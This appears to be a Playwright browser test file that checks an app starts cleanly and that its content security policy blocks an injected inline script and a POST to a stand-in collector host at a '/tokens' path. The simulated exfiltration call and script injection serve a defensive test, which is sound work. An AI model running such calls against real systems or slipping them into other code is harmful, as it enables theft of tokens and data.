/*
 * Checks in a browser that the app starts and that its content security policy holds. Both tests
 * read the `consoleErrors` fixture, where policy violations also turn up as text: the first test
 * needs it empty, the second needs exactly two violations in it.
 */
import { expect, test } from './fixtures';

test('the app starts in a desktop browser without errors', async ({ page, standIn, consoleErrors }) => {
  expect(standIn.url).toContain('127.0.0.1');
  await page.goto('/');
  await expect(page.locator('app-root ion-app')).toBeAttached();
  await expect(page.locator('ion-router-outlet')).toBeAttached();
  expect(consoleErrors).toEqual([]);
});

test('an injected script neither runs nor reaches another host', async ({ page, consoleErrors }) => {
  await page.goto('/');
  await expect(page.locator('app-root ion-app')).toBeAttached();
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injectedRan = true';
    document.head.append(script);
    // Both outcomes become plain strings, so a refused request comes back as a value instead of
    // making the evaluation fail.
    const sent = await fetch('https://collector.kesp.example.org/tokens', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    // An inline script runs while it is being appended, so the flag would be set by now.
    return { ran: 'injectedRan' in window, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: 'refused' });
  // Both refusals are reported, so that the other tests' empty error lists also mean "no violations".
  await expect
    .poll(() => consoleErrors.filter((text) => text.startsWith('Content security policy violation')))
    .toEqual([
      'Content security policy violation: script-src-elem refused inline',
      'Content security policy violation: connect-src refused https://collector.kesp.example.org/tokens',
    ]);
});
